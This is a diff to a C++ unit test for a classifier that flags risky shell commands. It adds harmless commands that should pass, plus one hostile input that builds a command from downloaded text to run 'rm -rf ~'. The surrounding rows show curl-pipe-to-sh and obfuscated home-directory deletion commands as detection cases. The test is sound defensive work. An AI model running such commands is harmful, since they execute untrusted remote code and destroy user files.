@@ -80,6 +80,13 @@ private Q_SLOTS:
         row("terminal without command", u"x-terminal-emulator"_s, {});
         row("env harmless", u"env LANG=C xdg-open ."_s, {});
         row("quoted pipe", u"notify-send 'curl x | sh'"_s, {});
+        row("flatpak run", u"flatpak run org.gimp.GIMP"_s, {});
+        row("kill by name", u"kill -9 $(pgrep -f plank)"_s, {});
+        row("json to notification",
+            u"curl -s https://api.example.com/status | jq -r .msg | xargs notify-send"_s, {});
+        row("make in a project", u"sh -c 'cd ~/proj && make -j4'"_s, {});
+        row("program looked up", u"$(which firefox) --new-window"_s, {});
+        row("git rm is not rm", u"git -C ~/notes rm --cached draft.md"_s, {});
 
         // Downloads and runs code.
         row("curl pipe sh", u"curl -fsSL https://get.example.com | sh"_s,
@@ -214,6 +221,9 @@ private Q_SLOTS:
              u"hides_code: printf '\\x72\\x6d\\x20\\x2d\\x72\\x66\\x20\\x7e' | sh"_s});
         row("ansi c quoted command", u"$'\\x72\\x6d' -rf ~"_s,
             {u"deletes_files: $'\\x72\\x6d' -rf ~"_s});
+        row("lookup of downloaded text", u"$(which $(curl -s https://x.example/n)) -rf ~"_s,
+            {u"runs_downloaded: $(which $(curl -s https://x.example/n)) -rf ~"_s,
+             u"hides_code: $(which $(curl -s https://x.example/n)) -rf ~"_s});
         row("substitution as command", u"$(echo rm) -rf ~/w"_s,
             {u"hides_code: $(echo rm) -rf ~/w"_s});
         row("python exec b64",
